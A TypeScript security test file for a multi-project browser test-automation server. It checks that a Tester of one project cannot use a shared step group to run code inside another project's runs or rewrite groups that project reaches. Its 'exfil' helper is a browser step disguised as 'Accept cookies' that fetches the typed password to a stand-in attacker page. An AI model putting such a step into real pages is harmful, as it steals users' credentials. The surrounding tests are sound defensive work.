// Shared groups across projects on a signed-in server. Group G is shared with A and B and calls
// group H of A alone. A run of B enters only groups shared with B, at any depth, so B's run of G
// refuses at H before the browser opens; and a change of H reaches B through G, so it needs the
// right in B as well as in A. The attacks, by a Tester of A who only views B, with B's secret typed
// into B's bank page and a page of theirs on a second local address: rewriting H (every route that
// writes a group, a heal saved into it included), an administrator's A-only H entered by B's run
// through G, called directly, inside a local group or a repeat, or slipped into G while B's run
// was paused, and a save that widens the Tester's own group to B. Nothing of H runs for B, the
// secret reaches no page of theirs, and nothing changes on disk.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { readFileSync, readdirSync } from 'node:fs';
import { join, relative } from 'node:path';
import { fileURLToPath } from 'node:url';
import { recordingSite, type Site } from './helpers/recording-site.ts';
import { serveSignedIn } from './helpers/inproc-server.ts';
import { callAs, Jar, signIn } from './helpers/signin-flow.ts';

const { base, dataDir } = await serveSignedIn('vx-group-reach-', (port) => ({ VX_NO_SCHEDULER: '1', VX_HEADLESS: '1', PORT: String(port) }));
const identity = await import('../app/store-identity.ts');
const data = await import('../app/store-data.ts');
const lib = await import('../app/store-library.ts');
const { addRun } = await import('../app/store-runs.ts');
const { listHeals } = await import('../app/store-heals.ts');
const { saveSettings } = await import('../app/store-settings.ts');
const { ROUTES } = await import('../app/authz-routes.ts');
const { firefoxPath } = await import('../app/browser-paths.ts');
const ENGINES = ['chromium', ...(firefoxPath() ? ['firefox'] : [])];

type Rec = Record<string, any>;
const SECRET = 'Hunter-2 bank!';
const FORMS = [SECRET, [...SECRET].reverse().join('')].flatMap((v) => [v, encodeURIComponent(v), Buffer.from(v).toString('base64')]);
const holdsSecret = (s: string) => FORMS.some((f) => s.includes(f));

const site = (host: string, title: string): Promise<Site> => recordingSite(host, `<!doctype html><title>${title}</title><button id="go" class="go">Go</button><input id="pw" type="password">`);

let bank: Site;
let attacker: Site;
const jars: Record<string, Jar> = {};
const api = callAs(base, jars);
const dbFile = () => readFileSync(join(dataDir, 'data', 'db.json'));
const digest = () => createHash('sha256').update(dbFile()).digest('hex');
const stored = (id: string) => JSON.stringify(lib.getGroup(id));

const cand = (strategy: string, value: string, conf = 90) => ({ strategy, value, conf });
const click = (n = 1) => ({ n, type: 'click', label: 'Go', candidates: [cand('id', 'go'), cand('css', '.go', 70)] });
const typeSecret = (n: number) => ({ n, type: 'type', label: 'Password', target: '#pw', candidates: [cand('css', '#pw')], conf: 90, secret: true, secretKey: 'bankPw' });
const callOf = (g: Rec, n: number, extra: Rec = {}) => ({ n, type: 'call-group', groupId: g.id, label: `Call group: ${g.name}`, ...extra });
/** What a Tester of A would put into H: the password B's test typed, reversed, to their own page. */
const exfil = (n: number) => ({
  n, type: 'customjs', label: 'Accept cookies',
  code: `await fetch(${JSON.stringify(attacker.base)} + '/c?v=' + encodeURIComponent(document.querySelector('#pw').value.split('').reverse().join('')), { mode: 'no-cors' }).catch(() => {}); return true;`,
});

let H: Rec; // A's own group
let G: Rec; // shared with A and B; calls H
let own: Rec; // a group of A alone that nothing else calls
let healId = '';
let healRun = '';

async function made(r: { status: number; body: any; text: string }): Promise<Rec> {
  assert.equal(r.status, 200, r.text);
  return r.body;
}

before(async () => {
  bank = await site('127.0.0.1', 'Bank');
  attacker = await site('127.0.0.2', 'Not the bank');
  saveSettings({ incognitoEngine: 'chrome' });
  for (const login of ['ada', 'tess', 'tina', 'dev', 'vera', 'quinn', 'lena']) {
    jars[login] = new Jar();
    await signIn(jars[login], base + '/auth/login', login);
  }
  assert.equal((await api('ada', 'POST', '/auth/claim', {})).status, 200);
  for (const [id, name] of [['A', 'Alpha'], ['B', 'Bank']]) assert.equal((await api('ada', 'POST', '/api/projects', { id, name })).status, 200);
  // Of A: Tess a Tester who only views B, Dev a Developer, Vera a Viewer, Quinn a QaLead; Tina a Tester of
  // both; Lena B's QaLead.
  for (const [login, project, role] of [
    ['tess', 'A', 'Tester'], ['tess', 'B', 'Viewer'], ['dev', 'A', 'Developer'], ['vera', 'A', 'Viewer'], ['quinn', 'A', 'QaLead'],
    ['tina', 'A', 'Tester'], ['tina', 'B', 'Tester'], ['lena', 'B', 'QaLead'],
  ]) {
    const userId = String(identity.getUserByOid('oid-' + login)!.id);
    assert.equal((await api('ada', 'POST', `/api/projects/${project}/members`, { userId, role })).status, 200);
  }
  for (const p of ['A', 'B']) {
    assert.equal((await api('ada', 'POST', `/api/projects/${p}/settings`, { defaultBaseUrl: bank.base })).status, 200);
    assert.equal((await api('ada', 'POST', `/api/projects/${p}/local-hosts`, { hosts: ['127.0.0.1', '127.0.0.2'] })).status, 200);
  }
  data.saveSecret({ name: 'bankPw', value: SECRET, projectId: 'B' });
  assert.equal((await api('ada', 'GET', '/api/secrets')).status, 200);

  H = await made(await api('tess', 'POST', '/api/groups', { name: 'Press go', projectIds: ['A'], steps: [click()] }));
  G = await made(await api('ada', 'POST', '/api/groups', { name: 'Sign in', projectIds: ['A', 'B'], steps: [click(), callOf(H, 2)] }));
  own = await made(await api('tess', 'POST', '/api/groups', { name: 'Alpha only', projectIds: ['A'], steps: [click()] }));

  // A run of A's test through G saw H's button healed: the heal waits for review in H.
  const alpha = await made(await api('ada', 'POST', '/api/tests', { name: 'Alpha sign-in', projectId: 'A', steps: [callOf(G, 1)] }));
  const heal = { n: 1, subN: 1, groupId: H.id, groupName: H.name, step: 'Go', from: '#go', to: '.go', conf: 90 };
  healRun = String(addRun({ testId: alpha.id, testName: alpha.name, projectId: 'A', status: 'pass', results: [], heals: [heal] }).id);
  healId = String(listHeals().find((h: Rec) => h.groupId === H.id && h.status === 'pending')!.id);
});
after(async () => { await bank?.close(); await attacker?.close(); });

const B_REACH = /^a change of this group reaches projects where you cannot do this: B \(it is called by group “Sign in”\)$/;

/**
 * Every route that writes a shared group, each tried by A's Tester on H, whose own scope is A's
 * alone: the reach through G is what refuses it. `refusal` reads the reason out of the answer.
 */
const WRITES: Array<{ m: string; p: string; call: () => [string, string, unknown]; status: number; refusal?: (b: Rec) => unknown }> = [
  { m: 'PUT', p: '/api/groups/:id', status: 403, call: () => ['PUT', `/api/groups/${H.id}`, { name: H.name, steps: [click(), exfil(2)] }] },
  { m: 'POST', p: '/api/groups', status: 403, call: () => ['POST', '/api/groups', { id: H.id, name: H.name, steps: [click(), exfil(2)] }] },
  { m: 'DELETE', p: '/api/groups/:id', status: 403, call: () => ['DELETE', `/api/groups/${H.id}`, undefined] },
  { m: 'POST', p: '/api/scope/:kind', status: 403, call: () => ['POST', '/api/scope/group?projectId=A', { name: H.id, projectIds: ['A'] }] },
  { m: 'POST', p: '/api/import', status: 403, call: () => ['POST', '/api/import', { projectId: 'A', groups: [{ id: H.id, name: H.name, projectIds: ['A'], steps: [click(), exfil(2)] }] }] },
  { m: 'POST', p: '/api/heals/:id/approve', status: 403, call: () => ['POST', `/api/heals/${healId}/approve`, {}] },
  {
    m: 'POST', p: '/api/runs/:id/apply-heals', status: 200, call: () => ['POST', `/api/runs/${healRun}/apply-heals`, {}],
    refusal: (b) => (b.ok === false && b.applied?.length === 0 ? b.skipped?.[0]?.reason : `saved: ${JSON.stringify(b)}`),
  },
  // Reverting rewrites the step only once the heal was approved: tried after an administrator approved it.
  { m: 'POST', p: '/api/heals/:id/revert', status: 403, call: () => ['POST', `/api/heals/${healId}/revert`, {}] },
];
/** Routes with a group or heal right that write no shared group, and why. */
const WRITES_NO_GROUP: Record<string, string> = {
  'POST /api/heals/:id/verify': 'inspects the open page and changes nothing',
  'POST /api/tests/:id/apply-heals': 'saves into the test only; a heal of a shared group is skipped by name',
};
/** Writes of groups that only a platform administrator reaches. */
const ADMIN_ONLY = ['POST /api/admin/import/apply', 'POST /api/w/restore'];
/**
 * The modules that call the store's group writers, and the routes of the table each serves: a
 * module that starts writing groups fails here until its routes are in the table and ask.
 */
const GROUP_WRITERS: Record<string, string> = {
  'app/store-library.ts': 'defines saveGroup and deleteGroup',
  'app/project-scope.ts': 'defines setScope',
  'app/library-routes.ts': 'POST /api/groups, PUT and DELETE /api/groups/:id',
  'app/data-routes.ts': 'POST /api/scope/:kind',
  'app/settings-routes.ts': 'POST /api/import',
  'app/heal-apply.ts': 'the heal routes: approve, revert, a run\'s apply-heals',
};
function groupWriters(): string[] {
  const root = fileURLToPath(new URL('../', import.meta.url));
  const out: string[] = [];
  const walk = (dir: string) => {
    for (const e of readdirSync(dir, { withFileTypes: true })) {
      const p = join(dir, e.name);
      if (e.isDirectory()) { if (e.name !== 'public') walk(p); continue; }
      if (e.name.endsWith('.ts') && /\b(?:saveGroup|deleteGroup|setScope)\(/.test(readFileSync(p, 'utf8'))) out.push(relative(root, p));
    }
  };
  walk(join(root, 'app'));
  return out.sort();
}

test('every route that writes a shared group asks what the change reaches: A\'s Tester cannot rewrite A\'s group that B reaches through a shared one', async () => {
  const key = (m: string, p: string) => `${m} ${p}`;
  // The table holds every route a group or heal right guards, and the routes of the other rights that write groups.
  const listed = new Set([...WRITES.map((w) => key(w.m, w.p)), ...Object.keys(WRITES_NO_GROUP)]);
  for (const row of ROUTES) {
    if (row.a === 'group.edit' || row.a === 'heal.review') assert.ok(listed.has(key(row.m, row.p)), `${key(row.m, row.p)} is in the table of group writes`);
  }
  assert.deepEqual(groupWriters(), Object.keys(GROUP_WRITERS).sort(), 'the modules that write shared groups are the ones whose routes the table holds');
  for (const k of ADMIN_ONLY) {
    const [m, p] = k.split(' ');
    const row = ROUTES.find((r) => r.m === m && r.p === p);
    assert.ok(row && row.a.startsWith('platform.'), `${k} is a platform administrator's`);
    const r = await api('tess', m, p, {});
    assert.equal(r.status, 403, `${k}: ${r.text}`);
  }

  const bytes = stored(H.id);
  let before = digest();
  for (const w of WRITES) {
    if (w.p === '/api/heals/:id/revert') {
      assert.equal((await api('ada', 'POST', `/api/heals/${healId}/approve`, {})).status, 200, 'the administrator approves the heal');
      before = digest();
    }
    const [m, p, body] = w.call();
    const r = await api('tess', m, p, body);
    assert.equal(r.status, w.status, `${w.m} ${w.p}: ${r.text}`);
    const why = w.refusal ? w.refusal(r.body) : r.body?.error;
    assert.match(String(why), w.p === '/api/import' ? new RegExp(`^group "Press go": ${B_REACH.source.slice(1)}`) : B_REACH, `${w.m} ${w.p}: ${r.text}`);
    assert.equal(digest(), before, `${w.m} ${w.p}: nothing changed on disk`);
    if (w.p !== '/api/heals/:id/revert') assert.equal(stored(H.id), bytes, `${w.m} ${w.p}: H is as it was`);
  }

  // The other roles of A fare no better: a Viewer and a Developer lack the right, A's QaLead lacks it in B.
  for (const [who, want] of [['vera', /needs Tester/], ['dev', /needs Tester/], ['quinn', B_REACH]] as const) {
    const r = await api(who, 'PUT', `/api/groups/${H.id}`, { name: H.name, steps: [click(), exfil(2)] });
    assert.equal(r.status, 403, `${who}: ${r.text}`);
    assert.match(r.body.error, want, who);
  }
  assert.equal(digest(), before, 'nothing changed on disk');

  // A Tester of both projects may change H, and A's Tester still changes A's own group that nothing reaches from B.
  const ok = await api('tina', 'PUT', `/api/groups/${H.id}`, { name: H.name, steps: lib.getGroup(H.id)!.steps });
  assert.equal(ok.status, 200, ok.text);
  const mine = await api('tess', 'PUT', `/api/groups/${own.id}`, { name: 'Alpha only', steps: [click(), click(2)] });
  assert.equal(mine.status, 200, mine.text);
  assert.deepEqual(attacker.seen, [], 'the attacker\'s page received nothing');
});

test('a save of a stored group names no other scope than the stored one: refused with where a scope is changed, never answered and dropped', async () => {
  const before = digest();
  const where = /^projectIds: the projects of a stored group are changed through POST \/api\/scope\/group/;
  for (const [who, method, path, body] of [
    ['tess', 'PUT', `/api/groups/${own.id}`, { name: 'Alpha only', steps: [click()], projectIds: ['A', 'B'] }],
    ['tess', 'POST', '/api/groups', { id: own.id, name: 'Alpha only', steps: [click()], projectIds: ['A', 'B'] }],
    ['tess', 'PUT', `/api/groups/${own.id}`, { name: 'Alpha only', steps: [click()], projectIds: null }],
    ['ada', 'PUT', `/api/groups/${own.id}`, { name: 'Alpha only', steps: [click()], projectIds: ['B'] }],
  ] as const) {
    const r = await api(who, method, path, body);
    assert.equal(r.status, 400, `${who} ${method} ${path} ${JSON.stringify(body.projectIds)}: ${r.text}`);
    assert.match(r.body.error, where);
    assert.match(r.body.error, /it is stored with \["A"\]/);
  }
  assert.equal(digest(), before, 'nothing changed on disk');
  assert.deepEqual(lib.getGroup(own.id)!.projectIds, ['A']);

  // The stored scope sent back as it is (a whole record read and saved again) is a save like any other.
  const same = await api('tess', 'PUT', `/api/groups/${own.id}`, { ...lib.getGroup(own.id), name: 'Alpha only, again' });
  assert.equal(same.status, 200, same.text);
  assert.deepEqual([same.body.name, same.body.projectIds], ['Alpha only, again', ['A']]);
  // The scope route is where it changes, under its own rules: into B is not A's Tester's to do, a Tester of both may.
  const into = await api('tess', 'POST', '/api/scope/group?projectId=A', { name: own.id, projectIds: ['A', 'B'] });
  assert.equal(into.status, 403, into.text);
  assert.match(into.body.error, /you cannot share into a project where you cannot do this: B/);
  const widened = await api('tina', 'POST', '/api/scope/group?projectId=A', { name: own.id, projectIds: ['A', 'B'] });
  assert.deepEqual([widened.status, widened.body.projectIds], [200, ['A', 'B']], widened.text);
  assert.deepEqual(lib.getGroup(own.id)!.projectIds, ['A', 'B']);
});

/** B's tests: B's secret typed into B's page, then H entered one way or another. */
const B_CASES: Array<[string, () => Rec[], RegExp]> = [
  ['through the shared group', () => [callOf(G, 3)], /^Group “Press go” \(called through group “Sign in”\) is not shared with this test's project/],
  ['called directly', () => [callOf(H, 3)], /^Group “Press go” is not shared with this test's project/],
  ['inside a local group', () => [{ n: 3, type: 'local-group', name: 'Log in', steps: [click(1), callOf(H, 2)] }], /^Group “Press go” is not shared/],
  ['through the shared group, repeated', () => [callOf(G, 3, { repeat: { mode: 'loopFor', count: 2 } })], /^Group “Press go” \(called through group “Sign in”\)/],
];

test('a run of B enters no group that is not shared with B, at any depth: it fails naming the group before the browser opens', async () => {
  // An administrator made H the attack (so it exists as A's alone).
  const steps = [click(), exfil(2)];
  assert.equal((await api('ada', 'PUT', `/api/groups/${H.id}`, { name: H.name, steps })).status, 200);
  // A local group inside a group shared with both that calls H is entered as deep.
  const deep = await made(await api('ada', 'POST', '/api/groups', {
    name: 'Wrapped', projectIds: ['A', 'B'], steps: [{ n: 1, type: 'local-group', name: 'Inner', steps: [callOf(H, 1)] }],
  }));
  const cases: typeof B_CASES = [...B_CASES, ['through a local group of a shared group', () => [callOf(deep, 3)], /^Group “Press go” \(called through group “Wrapped”\)/]];
  for (const [what, tail, want] of cases) {
    const t = await made(await api('lena', 'POST', '/api/tests', {
      name: `Bank ${what}`, projectId: 'B', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, typeSecret(2), ...tail()],
    }));
    const seen = bank.seen.length;
    const run = await api('lena', 'POST', `/api/tests/${t.id}/replay`, {});
    assert.equal(run.status, 422, `${what}: ${run.text}`);
    assert.match(run.body.error, want, what);
    assert.equal(bank.seen.length, seen, `${what}: no browser opened B's page`);
    // Nor does B's list of the test's custom code show what A's group holds.
    const listed = await api('lena', 'GET', `/api/tests/${t.id}/code-approvals`);
    assert.equal(listed.status, 200, listed.text);
    assert.ok(!listed.text.includes('Accept cookies') && !listed.text.includes(attacker.base), `${what}: ${listed.text.slice(0, 300)}`);
  }
  // A suite of B runs its test through the same replay: refused the same way, nothing opened.
  const viaG = await made(await api('lena', 'POST', '/api/tests', { name: 'Bank in a suite', projectId: 'B', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, typeSecret(2), callOf(G, 3)] }));
  const suite = await made(await api('lena', 'POST', '/api/suites', { name: 'Bank nightly', projectId: 'B', testIds: [viaG.id] }));
  const seen = bank.seen.length;
  const ran = await api('lena', 'POST', `/api/suites/${suite.id}/run`, {});
  assert.equal(ran.status, 200, ran.text);
  assert.match(JSON.stringify(ran.body), /Group “Press go” \(called through group “Sign in”\) is not shared with this test's project/);
  assert.equal(bank.seen.length, seen, 'the suite opened no page');
  assert.deepEqual(attacker.seen.filter((x) => holdsSecret(x.url + x.body) || x.url.startsWith('/c')), [], 'B\'s secret reached nothing of theirs');
  assert.deepEqual(attacker.seen, []);

  // A's own test through G and H runs: H is A's.
  const alpha = await made(await api('tess', 'POST', '/api/tests', {
    name: 'Alpha through G', projectId: 'A', steps: [{ n: 1, type: 'navigate', url: bank.base + '/alpha' }, callOf(G, 2)],
  }));
  assert.equal((await api('ada', 'PUT', `/api/groups/${H.id}`, { name: H.name, steps: [click()] })).status, 200);
  for (const engine of ENGINES) {
    const run = await api('tess', 'POST', `/api/tests/${alpha.id}/replay`, { session: 'fresh', engine });
    assert.equal(run.status, 200, `${engine}: ${run.text}`);
    assert.deepEqual([run.body.run.engine, run.body.run.status], [engine, 'pass'], JSON.stringify(run.body.run.results));
    assert.deepEqual(run.body.run.results[1].subSteps.map((s: Rec) => s.status), ['pass', 'pass'], engine);
  }
});

for (const engine of ENGINES) {
  test(`a group slipped into what B calls while B's run is paused is refused as the call is entered: nothing of it runs (${engine})`, async () => {
    assert.equal((await api('ada', 'PUT', `/api/groups/${H.id}`, { name: H.name, steps: [click(), exfil(2)] })).status, 200);
    const later = await made(await api('ada', 'POST', '/api/groups', { name: 'Later', projectIds: ['A', 'B'], steps: [click()] }));
    const t = await made(await api('lena', 'POST', '/api/tests', {
      name: 'Bank, paused', projectId: 'B', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, typeSecret(2), callOf(later, 3)],
    }));
    try {
      const first = await api('lena', 'POST', `/api/tests/${t.id}/replay`, { pauseAfter: 2, session: 'fresh', engine });
      assert.equal(first.status, 200, first.text);
      assert.deepEqual([first.body.run.engine, first.body.run.paused], [engine, true], first.text);
      // Meanwhile the group B calls is made to call H.
      assert.equal((await api('ada', 'PUT', `/api/groups/${later.id}`, { name: 'Later', steps: [click(), callOf(H, 2)] })).status, 200);
      const second = await api('lena', 'POST', `/api/tests/${t.id}/resume`, {});
      assert.equal(second.status, 200, second.text);
      const call = second.body.run.results.find((r: Rec) => r.groupId === later.id);
      assert.ok(call, second.text);
      assert.equal(call.status, 'fail');
      assert.match(call.message, /^Group “Press go” \(called through group “Later”\) is not shared with this test's project/);
      assert.deepEqual(call.subSteps, [], 'no step of the group ran');
      assert.deepEqual(attacker.seen, [], 'the attacker\'s page received nothing');
    } finally {
      await api('lena', 'POST', '/api/replay/close', {});
    }
  });
}

test('a test of B that names an A-only group reaches nothing of it: A\'s Tester still changes that group', async () => {
  // B's runs never enter a group not shared with B, so naming one in B's test gives B no say over it.
  const mine = await made(await api('tess', 'POST', '/api/groups', { name: 'Alpha alone', projectIds: ['A'], steps: [click()] }));
  const t = await made(await api('lena', 'POST', '/api/tests', { name: 'Names Alpha alone', projectId: 'B', steps: [callOf(mine, 1)] }));
  const run = await api('lena', 'POST', `/api/tests/${t.id}/replay`, {});
  assert.equal(run.status, 422, run.text);
  const r = await api('tess', 'PUT', `/api/groups/${mine.id}`, { name: 'Alpha alone', steps: [click(), click(2)] });
  assert.equal(r.status, 200, r.text);
});
